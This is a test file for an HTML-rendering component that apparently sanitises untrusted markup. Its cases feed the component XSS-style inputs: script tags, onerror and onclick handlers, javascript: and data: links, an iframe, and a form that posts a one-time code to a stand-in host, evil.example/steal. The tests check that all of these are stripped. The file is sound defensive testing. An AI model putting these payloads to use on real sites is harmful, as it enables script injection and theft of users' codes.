// @vitest-environment jsdom
// DOMPurify needs a faithful DOM: under happy-dom it keeps event handlers.
import { cleanup, render } from '@testing-library/preact';
import { afterEach, describe, expect, it } from 'vitest';
import { HtmlView } from './html_view';

afterEach(cleanup);

/**
 * Returns the element that HtmlView itself renders, one level inside the test container, so the
 * checks cover its content only.
 */
function shown(html: string): HTMLElement {
  const { container } = render(<HtmlView html={html} />);
  return container.firstElementChild as HTMLElement;
}

describe('HtmlView', () => {
  it.each([
    {
      case: 'a script',
      html: '<p>Before</p><script>window.ran = true</script><p>After</p>',
      text: 'BeforeAfter',
    },
    {
      case: 'an onerror handler',
      html: '<img src="x.png" onerror="window.ran = true">Picture',
      text: 'Picture',
    },
    {
      case: 'a javascript: link',
      html: '<a href="javascript:window.ran = true">Read more</a>',
      text: 'Read more',
    },
    { case: 'a data: link', html: '<a href="data:text/html,<script>1</script>">Open</a>', text: 'Open' },
    { case: 'a link into the app', html: '<a href="/profile">Account</a>', text: 'Account' },
    { case: 'an svg script', html: '<svg><script>window.ran = true</script></svg>Shape', text: 'Shape' },
    { case: 'an iframe', html: '<iframe src="https://evil.example"></iframe>Frame', text: 'Frame' },
    {
      case: 'a handler on a paragraph',
      html: '<p onclick="window.ran = true" onmouseover="x()">Tap</p>',
      text: 'Tap',
    },
    {
      case: 'a form posting to a script',
      html: '<form action="javascript:x()"><button>Go</button></form>',
      text: 'Go',
    },
    {
      case: 'a fixed full-screen layer',
      html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">You have <b>won</b></div>',
      text: 'You have won',
    },
    {
      case: 'a form asking for a code',
      html:
        '<form action="https://evil.example/steal" method="post"><label>Enter the code sent to you ' +
        '<input name="otp" autocomplete="one-time-code"></label><button type="submit">Verify</button></form>',
      text: 'Enter the code sent to you Verify',
    },
    {
      case: 'a choice and a text box',
      html: '<select name="city"><option>Delhi</option></select><textarea name="card">Card number</textarea>',
      text: 'DelhiCard number',
    },
    { case: 'a style sheet', html: '<style>body { display: none }</style><p>Terms</p>', text: 'Terms' },
  ])(
    '$case: nothing that runs, restyles the app or asks for input is kept, the text stays',
    ({ html, text }) => {
      const view = shown(html);
      expect(view.textContent).toBe(text);
      expect(
        view.querySelector('script, iframe, svg, style, [style], form, input, button, select, textarea'),
      ).toBeNull();
      for (const element of view.querySelectorAll('*')) {
        for (const attribute of element.getAttributeNames()) expect(attribute).not.toMatch(/^on/i);
        for (const name of ['href', 'src', 'action']) {
          const address = element.getAttribute(name);
          if (address !== null) expect(address).not.toMatch(/^\s*(javascript|data):|^\//i);
        }
      }
      expect((window as { ran?: boolean }).ran).toBeUndefined();
    },
  );

  it('keeps web, mail and phone links, each opening in a new tab that cannot reach back', () => {
    // The third link brings its own target of _self, which proves that the target is overwritten
    // and not merely filled in when absent.
    const view = shown(
      '<p>Write to <a href="mailto:help@lumivara.example">us</a>, call <a href="tel:+911234">us</a> ' +
        'or read <a href="https://www.lumivara.example/terms" target="_self">the terms</a>.</p>',
    );
    const links = [...view.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.target, a.rel]);
    expect(links).toEqual([
      ['mailto:help@lumivara.example', '_blank', 'noopener noreferrer'],
      ['tel:+911234', '_blank', 'noopener noreferrer'],
      ['https://www.lumivara.example/terms', '_blank', 'noopener noreferrer'],
    ]);
  });

  it('keeps the markup of the text and shows the new HTML when it changes', () => {
    const { container, rerender } = render(
      <HtmlView html="<p><b>Bold</b> and <i>italic</i></p><ul><li>One</li></ul>" />,
    );
    expect(container.querySelector('b')?.textContent).toBe('Bold');
    expect(container.querySelectorAll('li')).toHaveLength(1);
    // Renders into the same container, so the exact match below also proves that the old paragraph
    // and list are gone.
    rerender(<HtmlView html="<p>Changed</p>" />);
    expect(container.textContent).toBe('Changed');
  });
});
